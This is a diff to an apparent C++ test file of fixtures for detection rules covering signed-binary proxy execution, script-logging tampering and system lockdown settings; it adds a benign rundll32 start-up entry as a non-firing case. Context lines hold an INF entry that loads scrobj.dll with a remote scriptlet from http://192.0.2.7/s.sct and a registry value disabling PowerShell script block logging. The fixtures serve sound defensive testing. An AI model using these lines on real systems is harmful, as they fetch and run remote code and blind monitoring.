@@ -420,6 +420,9 @@ TEST(BuiltinRuleFixtures, TraitInATextFormFires) {
       {"SVHE-SCRIPT-LOLBIN", inf + "UnRegisterOCXs=Ocx\n\n[Ocx]\n%11%\\scrobj.dll,NI,http://192.0.2.7/s.sct\n",
        "/work/in/a.inf", true},
       {"SVHE-SCRIPT-LOLBIN", printerInf, "/work/in/printer.inf", false},
+      // Some programs start at log-on through rundll32: a start-up value alone is no proxy.
+      {"SVHE-SCRIPT-LOLBIN", runKey + "\"tray\"=\"rundll32.exe shell32.dll,ShellExec_RunDLL C:\\\\Tools\\\\tray.exe\"\n",
+       "/work/in/tray.reg", false},
       {"SVHE-SCRIPT-LOG-TAMPER", logging + "\"EnableScriptBlockLogging\"=dword:00000000\n", "/work/in/a.reg", true},
       {"SVHE-SCRIPT-LOG-TAMPER", logging + "\"EnableScriptBlockLogging\"=dword:00000001\n", "/work/in/a.reg", false},
       {"SVHE-SCRIPT-SYSTEM-LOCKDOWN", explorer + "\"NoControlPanel\"=dword:00000000\n\"NoRun\"=dword:00000001\n",
